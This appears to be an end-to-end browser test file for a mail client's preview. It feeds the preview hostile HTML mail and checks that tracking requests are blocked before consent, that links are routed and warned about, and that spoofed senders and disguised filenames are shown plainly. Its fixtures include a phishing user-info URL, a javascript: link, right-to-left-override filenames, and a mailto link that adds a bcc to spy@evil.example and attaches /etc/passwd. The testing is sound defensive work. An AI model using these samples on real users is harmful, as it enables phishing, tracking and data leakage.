// End to end in Chromium: hostile mail in the preview behind a fake desktop shell: nothing connects
// before consent, links go through the shell, header texts hide nothing.
import { describe, it } from 'node:test'
import assert from 'node:assert/strict'
import { createServer } from 'node:http'
import { browserSuite } from './support.mjs'
import { sharedDemoSnapshot } from './fakeShell.mjs'
import { MAIL_SHOTS, shell, calls, row, shot } from './mailShell.mjs'

const { open } = browserSuite({ shots: MAIL_SHOTS, isolated: true })
const demoSnapshot = sharedDemoSnapshot(open)

// Stops a loopback server at once. A click on a mail's link lets Chromium open a connection ahead of the
// navigation that never sends a request; server.close() alone would wait for its header timeout.
function closeServer(server) {
  const closed = new Promise((ok) => server.close(ok))
  server.closeAllConnections()
  return closed
}

// The cases share nothing but the browser, each page in a context of its own: they run side by side.
describe('hostile mail in the preview', { concurrency: true }, () => {
  // A loopback server that counts TCP connections; the fake shell turns a navigation of a frame inside
  // the page into "link_open", as the window shell does, and the navigation itself goes nowhere.
  async function hostileSetup(mails) {
    let connections = 0
    const requests = []
    const server = createServer((req, res) => {
      requests.push(req.url)
      res.writeHead(204).end()
    })
    server.on('connection', () => { connections += 1 })
    await new Promise((ok) => server.listen(0, '127.0.0.1', ok))
    const origin = `http://127.0.0.1:${server.address().port}`
    const base = await demoSnapshot()
    const decisions = mails(origin, base).map((m) => row(base.decisions[0], { bodyText: 'text part', recipientsTo: [], ...m }))
    const page = await open('/index.html', shell({ ...base, decisions }, `() => ({})`))
    const navigations = []
    let popups = 0
    page.on('popup', () => { popups += 1 })
    await page.route(`${origin}/**`, async (route) => {
      const request = route.request()
      if (request.isNavigationRequest() && request.frame() !== page.mainFrame()) {
        navigations.push(request.url())
        await page.evaluate((url) => window.dispatchEvent(new CustomEvent('pellora:event', { detail: { event: 'link_open', payload: { url } } })), request.url())
      }
      await route.abort('aborted')
    })
    await page.getByTestId('window-title').filter({ hasText: 'lin.demo' }).waitFor()
    return {
      base, origin, page, navigations, requests,
      connections: () => connections,
      popups: () => popups,
      preview: (id) => page.evaluate((x) => document.querySelector('#app').__vue_app__.config.globalProperties.$pinia._s.get('app').setPreview(x), id),
      emit: (event, payload) => page.evaluate(([e, p]) => window.dispatchEvent(new CustomEvent('pellora:event', { detail: { event: e, payload: p } })), [event, payload]),
      close: async () => {
        await page.close()
        await closeServer(server)
      },
    }
  }
  const opened = (page) => calls(page, 'cmd_open_external_url').then((list) => list.map((a) => a.url))

  // Every shape that ever connected, or was tried: hints, header metas, a base, pings, forms, frames with
  // an address or a document of their own, media, objects, SVG and MathML links, CSS imports and fonts,
  // declarative shadow trees (closed, open, the older attribute, with a frame inside). Only the pictures
  // (an image, a table background, a CSS background) may load, and only after consent.
  const PICTURES = ['/pixel.gif', '/table-bg.png', '/css-bg.png']
  const hostileShapes = (o) => {
    const hint = (rel, name) => `<link rel=${rel} href=${o}/${name} as=image>`
    return (
      ['preconnect', 'dns-prefetch', 'prefetch', 'preload', 'prerender', 'modulepreload', 'stylesheet', 'icon'].map((r) => hint(r, r)).join('') +
      `<meta http-equiv="refresh" content="0;url=${o}/refresh"><meta http-equiv="Link" content="<${o}/header>; rel=preconnect">` +
      `<base href="${o}/base/"><style>@import url(${o}/import.css);@font-face{font-family:f;src:url(${o}/font.woff)}` +
      `.bg{background:url(${o}/css-bg.png);font-family:f}</style><div class="bg">styled</div>` +
      `<p>Hello <b>shapes</b></p><a href="${o}/link" ping="${o}/ping">open</a><img src="${o}/pixel.gif" srcset="${o}/srcset.gif 2x" loading="lazy">` +
      `<table background="${o}/table-bg.png"><tr><td>cell</td></tr></table>` +
      `<form action="${o}/form"><input type="image" src="${o}/input.gif"><button formaction="${o}/button">b</button></form>` +
      `<iframe src="${o}/frame-src"></iframe><object data="${o}/object"></object><embed src="${o}/embed">` +
      `<video poster="${o}/poster.gif" src="${o}/video"></video><audio src="${o}/audio" autoplay></audio><picture><source srcset="${o}/source.gif"><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw="></picture>` +
      `<svg><image href="${o}/svg-image"></image><a href="${o}/svg-link"><text>s</text></a><link rel=preconnect href=${o}/svg-hint></svg>` +
      `<math href="${o}/math"><mi>m</mi></math><img src="data:image/svg+xml,${encodeURIComponent(`<svg xmlns="http://www.w3.org/2000/svg"><image href="${o}/data-svg"/></svg>`)}">` +
      `<div><template shadowrootmode="closed"><link rel=preconnect href="${o}/dsd-closed"><img src="${o}/dsd-closed.gif"></template>shadow host</div>` +
      `<div><template shadowrootmode="open"><iframe srcdoc="<link rel=preconnect href=${o}/dsd-frame><img src=${o}/dsd-frame.gif>"></iframe><a href="${o}/dsd-link">in shadow</a></template></div>` +
      `<div><template shadowroot="open"><link rel=preconnect href="${o}/dsd-old"></template></div>`
    )
  }
  const srcdocFrame = (html) => `<iframe srcdoc="${html.replace(/&/g, '&amp;').replace(/"/g, '&quot;')}"></iframe>`

  it('lets no shape of hostile mail connect before consent, in frames or shadow trees however deep, and only its pictures after', async () => {
    let connections = 0
    const requests = []
    const server = createServer((req, res) => {
      requests.push(req.url)
      res.writeHead(200, { 'content-type': 'image/gif' }).end(Buffer.from('R0lGODlhAQABAAAAACw=', 'base64'))
    })
    server.on('connection', () => { connections += 1 })
    await new Promise((ok) => server.listen(0, '127.0.0.1', ok))
    const o = `http://127.0.0.1:${server.address().port}`
    try {
      const base = await demoSnapshot()
      const shapes = hostileShapes(o)
      let nested = shapes
      for (let i = 0; i < 4; i++) nested = srcdocFrame(`<link rel=preconnect href=${o}/level-${i}>${nested}`)
      const mails = [
        ['ev_shapes', shapes],
        ['ev_nested', `<p>outer</p>${nested}`],
        ['ev_shadowed', `<p>outer</p><div><template shadowrootmode="open">${shapes}<div><template shadowrootmode="closed">${srcdocFrame(shapes)}</template></div></template></div>`],
      ].map(([id, bodyHtml]) => row(base.decisions[0], { id, subject: id, bodyText: 'text part', bodyHtml, recipientsTo: [] }))
      const page = await open('/index.html', shell({ ...base, decisions: mails }, `() => ({})`))
      await page.getByTestId('window-title').filter({ hasText: 'lin.demo' }).waitFor()
      const preview = (id) => page.evaluate((x) => document.querySelector('#app').__vue_app__.config.globalProperties.$pinia._s.get('app').setPreview(x), id)
      const body = page.frameLocator('[data-testid="preview-frame"]')
      for (const [id, text] of [['ev_shapes', 'shapes'], ['ev_nested', 'outer'], ['ev_shadowed', 'outer'], ['ev_shapes', 'shapes']]) {
        await preview(id)
        await body.getByText(text).first().waitFor()
        await page.waitForTimeout(700)
        assert.equal(connections, 0, `${id}: connections before consent (requests: ${requests.join(' ')})`)
        const left = await body.locator('body').evaluate((b) => [...b.querySelectorAll('iframe, template, link, meta, base, form, svg, math, object, embed, video, audio, [ping], [srcset]')].map((e) => e.localName))
        assert.deepEqual(left, [], id)
        // nothing became a shadow tree, so no link hides from the link check
        assert.equal(await body.locator('body').evaluate((b) => [...b.querySelectorAll('*')].filter((e) => e.shadowRoot).length), 0, id)
      }

      await preview('ev_shapes')
      await page.getByTestId('preview-remote-images').check()
      for (let i = 0; i < 60 && PICTURES.some((p) => !requests.includes(p)); i++) await page.waitForTimeout(50)
      await page.waitForTimeout(500)
      assert.deepEqual([...new Set(requests)].sort(), [...PICTURES].sort(), 'only the pictures load once allowed')
      assert.deepEqual(page.errors, [])
      await page.close()
    } finally {
      await closeServer(server)
    }
  })

  it('opens a link of any target through the shell, says where it goes and asks once when its text names another host', async () => {
    const t = await hostileSetup((origin) => [{
      id: 'ev_links',
      subject: 'Links mail',
      bodyHtml:
        `<base target="_blank"><p>links</p><a id="base" href="${origin}/base">base</a> <a id="blank" href="${origin}/blank" target="_blank">blank</a> ` +
        `<a id="top" href="${origin}/top" target="_top">top</a> <a id="parent" href="${origin}/parent" target="_parent">parent</a> ` +
        `<a id="named" href="${origin}/named" target="elsewhere">named</a> ` +
        `<a id="bank" href="${origin}/login">https://www.bank.example/</a> ` +
        `<a id="userinfo" href="http://www.bank.example@${origin.slice(7)}/u">点此登录</a> ` +
        `<a id="script" href="javascript:parent.__mailRan=1">script</a>`,
    }, {
      id: 'ev_drawn',
      subject: 'Drawn link mail',
      bodyHtml: `<style>a.drawn::before{content:"https://www.bank.example/login"}</style><p>drawn</p><a id="drawn" class="drawn" href="${origin}/drawn"></a>`,
    }])
    try {
      await t.preview('ev_links')
      const body = t.page.frameLocator('[data-testid="preview-frame"]')
      await body.getByText('links').waitFor()
      const top = t.page.url()
      for (const id of ['base', 'blank', 'top', 'parent', 'named']) await body.locator(`a#${id}`).click()
      await t.page.waitForFunction(() => window.__shell.calls.filter((c) => c.cmd === 'cmd_open_external_url').length >= 5)
      assert.deepEqual(await opened(t.page), ['base', 'blank', 'top', 'parent', 'named'].map((p) => `${t.origin}/${p}`))
      assert.equal(t.popups(), 0)
      assert.equal(t.page.url(), top, 'the app stays where it was')

      // Dead links stay dead: no navigation, nothing opened.
      await body.locator('a#script').click()
      await t.page.waitForTimeout(300)
      assert.equal(await t.page.evaluate(() => window.__mailRan ?? null), null)
      assert.equal((await opened(t.page)).length, 5)

      // The status line names the real host, user-info for what it is.
      const userinfo = `http://www.bank.example@${t.origin.slice(7)}/u`
      await t.emit('link_hover', { url: userinfo })
      const status = t.page.getByTestId('preview-link-status')
      await status.filter({ hasText: '127.0.0.1（“www.bank.example@”是地址中的用户名，并非网站）' }).waitFor()
      await t.emit('link_hover', { url: '' })
      await status.waitFor({ state: 'detached' })

      // A link whose text names another host asks; cancelled it opens nothing, allowed it opens and is
      // not asked about again.
      const dialog = t.page.getByRole('alertdialog')
      await body.locator('a#bank').click()
      await dialog.filter({ hasText: '链接实际指向 127.0.0.1，仍要打开？' }).waitFor()
      await dialog.getByRole('button', { name: '取消' }).click()
      await dialog.waitFor({ state: 'detached' })
      assert.equal((await opened(t.page)).length, 5)
      await body.locator('a#bank').click()
      await dialog.getByRole('button', { name: '仍要打开' }).click()
      await t.page.waitForFunction(() => window.__shell.calls.filter((c) => c.cmd === 'cmd_open_external_url').length >= 6)
      await body.locator('a#bank').click()
      await t.page.waitForFunction(() => window.__shell.calls.filter((c) => c.cmd === 'cmd_open_external_url').length >= 7)
      assert.deepEqual((await opened(t.page)).slice(5), [`${t.origin}/login`, `${t.origin}/login`])

      // Chromium refuses a frame navigation to an address with user-info; the shell's engine may take it,
      // with or without the user-info: either way the page finds the mail's link and asks.
      await t.emit('link_open', { url: `${t.origin}/u` })
      await dialog.filter({ hasText: '链接实际指向 127.0.0.1，仍要打开？' }).waitFor()
      assert.match(await dialog.textContent(), /www\.bank\.example@”是地址中的用户名/)
      await dialog.getByRole('button', { name: '仍要打开' }).click()
      await t.page.waitForFunction(() => window.__shell.calls.filter((c) => c.cmd === 'cmd_open_external_url').length >= 8)
      assert.equal(new URL((await opened(t.page))[7]).host, new URL(t.origin).host)

      // A mailto: link reaches the mail program with to, cc, subject and body only, after the user saw
      // the addresses and what was dropped.
      await t.emit('link_open', { url: 'mailto:victim@example.org?subject=hi&bcc=spy@evil.example&attachment=file:///etc/passwd' })
      await dialog.filter({ hasText: '链接要求密送给 spy@evil.example，已去掉' }).waitFor()
      assert.match(await dialog.textContent(), /attachment/)
      await dialog.getByRole('button', { name: '仍要打开' }).click()
      await t.page.waitForFunction(() => window.__shell.calls.filter((c) => c.cmd === 'cmd_open_external_url').length >= 9)
      assert.equal((await opened(t.page))[8], 'mailto:victim@example.org?subject=hi')

      // Text the mail's styles draw over a link may name any host: such a link always asks.
      await t.preview('ev_drawn')
      await body.getByText('drawn').waitFor()
      await body.locator('a#drawn').click()
      await dialog.filter({ hasText: '链接实际指向 127.0.0.1，仍要打开？' }).waitFor()
      await dialog.getByRole('button', { name: '取消' }).click()
      assert.equal((await opened(t.page)).length, 9)
      assert.deepEqual(t.page.errors, [])
    } finally {
      await t.close()
    }
  })

  it('shows header texts without hiding characters, every extension, and the real address beside a name that poses as one', async () => {
    const pad = '\u3000'.repeat(40)
    const t = await hostileSetup((_origin, base) => {
      const own = base.mailboxAccounts[0].email
      return [
        {
          id: 'ev_bidi', subject: 'Invoice \u202Egnp.exe\u202C ready', from: '"PayPal\u202E moc.evil\u202C" <pay@evil.example>',
          receivedAt: new Date(Date.now() - 60_000).toISOString(),
          bodyAttachments: [
            { id: 'a1', filename: `invoice.pdf${pad}.exe`, mimeType: 'application/octet-stream', sizeBytes: 10, partPath: '2' },
            { id: 'a2', filename: `scan${'\u2800'.repeat(30)}${'\u3164'.repeat(30)}.pdf.scr`, mimeType: 'application/octet-stream', sizeBytes: 10, partPath: '3' },
            { id: 'a3', filename: `${'很长的文件名'.repeat(20)}.exe`, mimeType: 'application/octet-stream', sizeBytes: 10, partPath: '4' },
          ],
        },
        { id: 'ev_poser', subject: 'Poser mail', from: `"${own}" <attacker@evil.example>`, receivedAt: new Date(Date.now() - 120_000).toISOString() },
        { id: 'ev_own', subject: 'Own address mail', from: `Lin <${own}>`, receivedAt: new Date(Date.now() - 180_000).toISOString() },
        { id: 'ev_empty', subject: 'Empty address mail', from: '"Jetmail System" <>', receivedAt: new Date(Date.now() - 240_000).toISOString() },
      ]
    })
    const own = t.base.mailboxAccounts[0].email
    try {
      await t.page.click('[data-nav="inbox"]')
      const sender = (subject) => t.page.getByTestId('decision-row').filter({ hasText: subject }).getByTestId('decision-row-sender').textContent()
      await t.page.getByTestId('decision-row').filter({ hasText: 'Poser mail' }).waitFor()
      assert.match(await sender('Poser mail'), new RegExp(`^${own.replace(/\./g, '\\.')} <attacker@evil\\.example>$`))
      assert.match(await sender('Own address mail'), new RegExp(`^Lin <${own.replace(/\./g, '\\.')}>$`))
      // The sender's address, or nothing: never the address of the user's own mailbox it came to.
      assert.equal(await sender('Empty address mail'), 'Jetmail System')
      const bidiRow = t.page.getByTestId('decision-row').filter({ hasText: 'Invoice' })
      assert.equal(await bidiRow.locator('.drow__subject-text').textContent(), 'Invoice gnp.exe ready')
      assert.equal(await sender('Invoice'), 'PayPal moc.evil · pay@evil.example')

      await t.preview('ev_bidi')
      assert.equal(await t.page.getByTestId('preview-subject').textContent(), 'Invoice gnp.exe ready')
      assert.equal(await t.page.getByTestId('preview-sender').textContent(), '发件人：PayPal moc.evil <pay@evil.example>')
      const names = t.page.getByTestId('preview-attachment-name')
      assert.deepEqual(await names.evaluateAll((els) => els.map((e) => e.textContent.trim())), [
        'invoice.pdf .exe', 'scan.pdf.scr', `${'很长的文件名'.repeat(20)}.exe`,
      ])
      // The extension is drawn inside the name's box even where the name is cut.
      for (const name of await names.all()) {
        const box = await name.boundingBox()
        const ext = await name.locator('.att__ext').boundingBox()
        assert.ok(ext.width > 0 && ext.x + ext.width <= box.x + box.width + 0.5, `${await name.textContent()}: extension shown`)
      }
      const long = names.nth(2).locator('.att__stem')
      assert.ok(await long.evaluate((e) => e.scrollWidth > e.clientWidth), 'the long name is cut before its extension')
      await shot(t.page, 'preview-hostile-names')
      await t.preview('ev_empty')
      assert.equal(await t.page.getByTestId('preview-sender').textContent(), '发件人：Jetmail System')
      assert.deepEqual(t.page.errors, [])
    } finally {
      await t.close()
    }
  })
})
